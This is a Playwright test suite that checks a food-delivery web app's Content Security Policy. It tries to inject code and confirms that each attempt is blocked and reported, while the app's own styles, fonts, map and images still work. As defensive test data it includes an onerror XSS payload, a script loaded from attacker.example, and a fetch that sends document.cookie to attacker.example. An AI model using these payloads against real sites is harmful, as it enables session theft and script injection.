// The page's Content Security Policy: code slipped into the page (markup from
// a document, a script added through the DOM, text run as code, a script or a
// connection to another host) does not run and is reported, while the app's
// own screens (MUI's run-time styles, the fonts, the map, pictures from the
// image hosts of documents) work with no violation. Every journey opened by
// openApp fails on a violation too, so the whole suite runs under the policy.

import { readFileSync } from 'node:fs';
import { expect, type Page, test } from '@playwright/test';
import { local, openApp, shot, topPage, waitForHandle } from './fixtures/app';
import { guestBrowsingLocation } from './fixtures/cart';
import { readyMap } from './fixtures/map';
import { onPolicyViolation } from './fixtures/policy';

/** A host that would serve a script and take data, were the page allowed to reach it. */
const OTHER_HOST = 'https://attacker.example';
/** A host of restaurant pictures, as the restaurant app may write into a document. */
const IMAGE_HOST = 'https://images.quickfern-partner.example';
const LOGO = readFileSync(new URL('../public/assets/branding/app_icon_client-48.webp', import.meta.url));

/** What markup from a stranger may hold: a picture whose error handler runs code. */
const HOSTILE_NAME = `<img src="x" onerror="window.quickfernInjected='document markup'">مطعم`;

declare global {
  interface Window {
    quickfernInjected?: string;
  }
}

interface Attempt {
  what: string;
  /** The directive that must stop it. */
  directive: string;
  /** Runs in the page; the attempt would set window.quickfernInjected. */
  run: (page: Page) => Promise<void>;
}

const attempts: Attempt[] = [
  {
    what: 'an inline script added through the DOM',
    directive: 'script-src-elem',
    run: (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = "window.quickfernInjected = 'inline script'";
        document.head.append(script);
      }),
  },
  {
    what: 'a document field with markup put into the page as HTML',
    directive: 'script-src-attr',
    run: (page) =>
      local(page, async (h) => {
        const restaurant = await h.store.get('restaurants/r-burger-house');
        const careless = document.createElement('div');
        careless.innerHTML = restaurant.name;
        document.body.append(careless);
      }),
  },
  {
    what: 'a script from another host',
    directive: 'script-src-elem',
    run: (page) =>
      page.evaluate((host) => {
        const script = document.createElement('script');
        script.src = `${host}/steal.js`;
        document.head.append(script);
      }, OTHER_HOST),
  },
  {
    what: 'text run as code',
    directive: 'script-src',
    // A string handed to setTimeout is compiled by the page, as eval would.
    run: (page) => page.evaluate(() => void setTimeout("window.quickfernInjected = 'eval'", 0)),
  },
  {
    what: 'a javascript: address opened from a link',
    directive: 'script-src-elem',
    run: (page) =>
      page.evaluate(() => {
        const link = document.createElement('a');
        link.href = "javascript:window.quickfernInjected='javascript address'";
        document.body.append(link);
        link.click();
      }),
  },
  {
    what: 'a connection to another host',
    directive: 'connect-src',
    run: (page) =>
      page.evaluate(
        (host) => void fetch(`${host}/collect?c=${encodeURIComponent(document.cookie)}`).catch(() => {}),
        OTHER_HOST,
      ),
  },
  {
    what: 'a style element added through the DOM',
    directive: 'style-src-elem',
    run: (page) =>
      page.evaluate(() => {
        const style = document.createElement('style');
        style.textContent = '#root { display: none !important; }';
        document.head.append(style);
      }),
  },
];

test('code slipped into the page does not run, and each attempt is reported', async ({ page, context }) => {
  const reached: string[] = [];
  await context.route(`${OTHER_HOST}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: "window.quickfernInjected = 'remote script';" });
  });
  const violations: string[] = [];
  await onPolicyViolation(page, (what) => violations.push(what));

  // Opened by hand: openApp would fail this journey on the violations it provokes.
  await page.goto('/');
  await waitForHandle(page);
  await local(page, (h) => h.reset({ seed: true }));
  await guestBrowsingLocation(page);
  await local(page, (h, name) => h.store.update('restaurants/r-burger-house', { name }), HOSTILE_NAME);
  await page.reload();
  await waitForHandle(page);
  await expect(page.getByRole('navigation')).toBeVisible();
  expect(violations, 'the app itself breaks no rule').toEqual([]);
  // The screens show the stranger's markup as text.
  await expect(page.getByRole('heading', { name: HOSTILE_NAME, exact: true }).first()).toBeVisible();

  for (const attempt of attempts) {
    await test.step(attempt.what, async () => {
      violations.length = 0;
      await attempt.run(page);
      await expect.poll(() => violations.join('\n')).toContain(`${attempt.directive} blocked`);
      expect(await page.evaluate(() => window.quickfernInjected)).toBeUndefined();
    });
  }
  expect(reached, 'requests that reached the other host').toEqual([]);
  // The app is still whole and styled: the blocked style element hid nothing.
  await expect(page.getByRole('navigation')).toBeVisible();
  await page.screenshot({ path: shot('csp-after-attempts') });
});

test.describe('the screens under the policy', () => {
  test("MUI's run-time styles and the fonts apply, and pictures from a document's image host show", async ({
    page,
    context,
  }) => {
    await context.route(`${IMAGE_HOST}/**`, (route) => route.fulfill({ contentType: 'image/webp', body: LOGO }));
    await openApp(page, {
      prepare: async (p) => {
        await guestBrowsingLocation(p);
        await local(
          p,
          (h, url) => h.store.update('restaurants/r-burger-house', { logoImageUrl: url }),
          `${IMAGE_HOST}/logos/burger.webp`,
        );
      },
    });
    // The feed is drawn (as a transition, in slices) before its styles are counted.
    await expect(page.getByText('عروضنا لك')).toBeVisible();
    await expect
      .poll(() =>
        page.evaluate(() =>
          [...document.querySelectorAll('style[data-emotion]')].reduce(
            (n, s) => n + ((s as HTMLStyleElement).sheet?.cssRules.length ?? 0),
            0,
          ),
        ),
      )
      .toBeGreaterThan(100);
    const styles = await page.evaluate(async () => {
      await document.fonts.ready;
      const sheets = [...document.querySelectorAll('style[data-emotion]')] as HTMLStyleElement[];
      // The bottom bar's own rules: positioned above the tab's content.
      const nav = getComputedStyle(document.querySelector('nav')!);
      return {
        emotionRules: sheets.reduce((n, s) => n + (s.sheet?.cssRules.length ?? 0), 0),
        nav: `${nav.position} ${nav.zIndex}`,
        cairo: [...document.fonts].some((f) => f.family.replace(/['"]/g, '') === 'Cairo' && f.status === 'loaded'),
      };
    });
    expect(styles.emotionRules).toBeGreaterThan(100);
    expect(styles.nav).toBe('relative 2');
    expect(styles.cairo).toBe(true);

    const logo = page.locator(`img[src^="${IMAGE_HOST}"]`).first();
    await logo.scrollIntoViewIfNeeded();
    await expect.poll(() => logo.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(48);
    await page.screenshot({ path: shot('csp-feed') });
  });

  test('the map draws its offline layer, town labels and controls', async ({ page }) => {
    // A guest's first start with no browsing location opens the map picker.
    await openApp(page);
    await expect(topPage(page).getByText('حدد موقع التوصيل')).toBeVisible();
    const map = await readyMap(page);
    await expect(map.locator('.leaflet-pane svg path').first()).toBeAttached();
    await expect(map.locator('.qf-town').first()).toBeVisible();
    await expect(topPage(page).getByRole('button', { name: 'تكبير' })).toBeVisible();
    await page.screenshot({ path: shot('csp-map') });
  });
});
